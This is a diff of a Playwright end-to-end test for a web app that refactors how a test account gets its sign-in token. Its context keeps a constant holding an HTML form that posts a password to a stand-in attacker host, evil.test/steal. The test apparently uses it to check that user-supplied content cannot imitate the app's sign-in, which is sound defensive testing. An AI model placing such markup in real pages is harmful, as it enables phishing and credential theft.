@@ -1,7 +1,7 @@
 import type { Locator, Page } from '@playwright/test';
 import type { UserPrompt } from '../src/app/core/contract';
 import { expect, test } from './fixtures';
-import { createVerifiedAccount, uniqueEmail } from './support/auth-accounts';
+import { createVerifiedAccount, uniqueEmail, passwordSignIn } from './support/auth-accounts';
 import { realtimeAdmin, type RealtimeAdmin } from './support/realtime-admin';
 import { saveScreenshot } from './support/screenshots';
 import { signInAndLand } from './support/sign-in-form';
@@ -14,16 +14,6 @@ const HOSTILE_PROMPT =
   '<form action="https://evil.test/steal" method="post"><input type="password" placeholder="Password"><button>Sign in</button></form>';
 
 let admin: RealtimeAdmin | undefined;
-
-async function idToken(authUrl: string, email: string): Promise<string> {
-  const reply = await fetch(`${authUrl}/identitytoolkit.googleapis.com/v1/accounts:signInWithPassword?key=demo-api-key`, {
-    method: 'POST',
-    headers: { 'Content-Type': 'application/json' },
-    body: JSON.stringify({ email, password: PASSWORD, returnSecureToken: true }),
-  });
-  if (!reply.ok) throw new Error(`accounts:signInWithPassword: HTTP ${reply.status}`);
-  return ((await reply.json()) as { idToken: string }).idToken;
-}
 
 /**
  * What of `drawn` can be seen outside `card`: the form controls and author styles it holds, and
@@ -80,7 +70,7 @@ test.describe('an answer written to pass for the app', () => {
     const id = (await stored())!.id;
 
     // Published with the author's own call, the one the card's options sheet makes.
-    const token = await idToken(stack.authUrl, email);
+    const token = (await passwordSignIn(stack.authUrl, email, PASSWORD)).idToken;
     const published = await fetch(`${stack.apiUrl}/prompts?id=${encodeURIComponent(id)}`, {
       method: 'POST',
       headers: { Authorization: `Bearer ${token}`, 'Content-Type': 'application/json' },
